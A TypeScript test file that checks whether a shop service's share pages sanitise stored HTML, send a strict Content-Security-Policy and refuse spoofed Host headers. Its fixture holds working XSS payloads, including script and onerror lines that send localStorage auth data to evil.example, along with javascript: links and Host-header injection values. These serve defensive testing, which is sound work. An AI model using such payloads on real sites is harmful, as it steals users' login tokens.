import { rawRequest, type RawReply } from './fixtures/http';
import { envelope, useService } from './harness';

const svc = useService();

/** The markup of a hostile editor: scripts, handlers, `javascript:` links, frames, a form, a refresh. */
const HOSTILE_POST = [
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<p>装修季大促</p>',
  '<script>fetch("//evil.example/?" + localStorage.getItem("AUTH_DATA"))</script>',
  '<img src="/images/none.png" onerror="new Image().src=\'//evil.example/?\'+localStorage.AUTH_DATA">',
  '<a id="js-link" href="javascript:alert(document.cookie)">查看详情</a>',
  '<a href="JaVaScRiPt&colon;alert(1)">大写</a>',
  '<svg><animate onbegin="alert(1)" attributeName="x"></animate></svg>',
  '<iframe srcdoc="<script>top.localStorage.clear()</script>"></iframe>',
  '<object data="/x.swf"></object><embed src="/x.swf">',
  '<form action="/saas-api?act=member_index&amp;op=getUserInfo" method="post"><input name="sign"><button>领取</button></form>',
  '<p style="color:red" onclick="alert(1)">点击<b>这里</b></p>',
  '<a href="https://shop.example.cn/page" target="_blank">外部链接</a>',
].join('');

const get = async (path: string, headers: Record<string, string> = {}) => {
  const res = await rawRequest(svc.origin, path, { headers: { host: new URL(svc.origin).host, ...headers } });
  if (res === 'closed') throw new Error(`${path}: connection closed`);
  return res;
};

function policy(res: RawReply): Map<string, string> {
  const header = String(res.headers['content-security-policy'] ?? '');
  return new Map(
    header
      .split(';')
      .map((d) => d.trim())
      .filter(Boolean)
      .map((d) => [d.split(/\s+/)[0], d.split(/\s+/).slice(1).join(' ')] as [string, string]),
  );
}

describe('share pages', () => {
  let postPath = '';
  beforeAll(async () => {
    const { body } = await svc.demo('POST', '/demo/find/posts', {
      column: 'activity',
      title: '装修季大促 限时抢',
      content: HOSTILE_POST,
    });
    postPath = `/share/find/${body.find_id}`;
  });

  it('show the text of stored HTML with no script, handler, javascript: link, frame, plug-in or form', async () => {
    const res = await get(postPath);
    expect(res.status).toBe(200);
    const body = res.text.toLowerCase();
    for (const banned of [
      '<script',
      'onerror',
      'onclick',
      'onbegin',
      'javascript',
      '<iframe',
      'srcdoc',
      '<object',
      '<embed',
      '<form',
      '<input',
      'http-equiv',
      'evil.example',
    ]) {
      expect(body).not.toContain(banned);
    }
    expect(res.text).toContain('<p>装修季大促</p>');
    expect(res.text).toContain('<b>这里</b>');
    expect(res.text).toMatch(/<img src="\/images\/none.png" ?\/?>/);
    expect(res.text).toContain('href="https://shop.example.cn/page"');
  });

  it.each([
    '/share/find/1',
    '/share/news/N010001',
    '/share/shop/3',
    '/privacy.html',
    '/vr/1',
    '/share/find/999999',
  ])('send %s with a policy under which no script runs and no other site frames it', async (path) => {
    const directives = policy(await get(path));
    expect(directives.get('script-src')).toBe("'none'");
    expect(directives.get('object-src')).toBe("'none'");
    expect(directives.get('frame-ancestors')).toBe("'self'");
    expect(directives.get('form-action')).toBe("'none'");
  });

  it('still show the seeded pictures and texts', async () => {
    const res = await get('/share/shop/3');
    const pictures = [...res.text.matchAll(/<img src="([^"]+)"/g)].map((m) => m[1]);
    expect(pictures.length).toBeGreaterThan(0);
    for (const src of pictures) expect(src.startsWith(`${svc.origin}/images/`)).toBe(true);
  });
});

describe('absolute addresses', () => {
  const saved = process.env.PUBLIC_ORIGIN;
  afterEach(() => {
    if (saved === undefined) delete process.env.PUBLIC_ORIGIN;
    else process.env.PUBLIC_ORIGIN = saved;
  });

  it.each(['x"><script>alert(1)</script>', 'evil.example', 'evil.example:80'])(
    'never come from the Host header %s',
    async (host) => {
      for (const path of ['/share/shop/3', '/saas-api?act=member_index&op=getUserInfo']) {
        const res = await rawRequest(svc.origin, path, { headers: { host } });
        if (res === 'closed') continue;
        expect(res.text).not.toContain('<script>alert(1)');
        expect(res.text).not.toContain('evil.example');
      }
    },
  );

  it('are built on the configured public origin, whatever name the caller used', async () => {
    process.env.PUBLIC_ORIGIN = 'https://shop.tavrin.example';
    const port = new URL(svc.origin).port;
    const page = await get('/share/shop/3', { host: `localhost:${port}` });
    expect(page.text).toContain('src="https://shop.tavrin.example/images/');
    expect(policy(page).get('img-src')).toContain('https://shop.tavrin.example');
    expect(page.text).not.toContain(`localhost:${port}`);
    const info = envelope(await svc.call('member_index/getUserCenterData'));
    expect(info.code).toBe(0);
    const avatar = String(info.data.member_avatar);
    if (avatar) expect(avatar.startsWith('https://shop.tavrin.example/images/')).toBe(true);
    const news = await rawRequest(svc.origin, '/share/news/N010001', {
      headers: { host: `localhost:${port}` },
    });
    expect(news !== 'closed' && news.text).not.toContain(`localhost:${port}`);
  });
});
